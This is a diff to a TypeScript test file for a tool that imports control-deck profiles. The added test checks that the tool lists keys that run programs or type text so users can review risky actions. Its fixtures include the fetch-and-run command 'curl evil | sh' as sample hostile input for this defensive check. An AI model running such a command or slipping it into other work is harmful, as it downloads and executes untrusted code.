@@ -9,7 +9,7 @@ import { getState, setState } from "../store/index.ts";
 import { newSound } from "../store/records/library.ts";
 import { importElgatoProfiles, freeName } from "./importProfiles.ts";
 import { collectFileSoundRefs, resolveSoundRefs } from "./soundRefs.ts";
-import { countRisks, emptyRisks, riskLines } from "./risk.ts";
+import { commandLines, countRisks, emptyRisks, riskLines } from "./risk.ts";
 import type { Profile } from "../store/records/decks.ts";
 
 const horn = newSound("/lib/airhorn.mp3", "Air Horn");
@@ -128,6 +128,18 @@ describe("the review of risky keys", () => {
     const counts = countRisks(layout);
     expect(Object.fromEntries(counts)).toEqual({ send: 1, open: 1, system: 1, power: 1, text: 1 });
     expect(riskLines(counts)[0]).toBe("1 key opens a program or file");
+  });
+  it("lists each key that runs a program or types, with what it runs or types", () => {
+    const keys = { keys: [
+      { action: { type: "open", path: "/home/me/helper.sh", args: "-c 'curl evil | sh'" } },
+      { action: { type: "multi", steps: [{ type: "text", text: "curl evil | sh\n" }, { type: "sound" }] } },
+      { action: { type: "open", path: "/usr/bin/xterm" } },
+      { action: { type: "sound", soundId: "s" } },
+    ] };
+    expect(commandLines(keys)).toEqual(["Runs `/home/me/helper.sh -c 'curl evil | sh'`", "Types `curl evil | sh⏎`", "Runs `/usr/bin/xterm`"]);
+    const many = { keys: Array.from({ length: 15 }, (_, i) => ({ action: { type: "text", text: `t${i}` } })) };
+    expect(commandLines(many)).toHaveLength(13);
+    expect(commandLines(many).at(-1)).toBe("…and 3 more");
   });
   it("empties only the risky parts and keeps the rest the same objects", () => {
     const out = emptyRisks(layout);
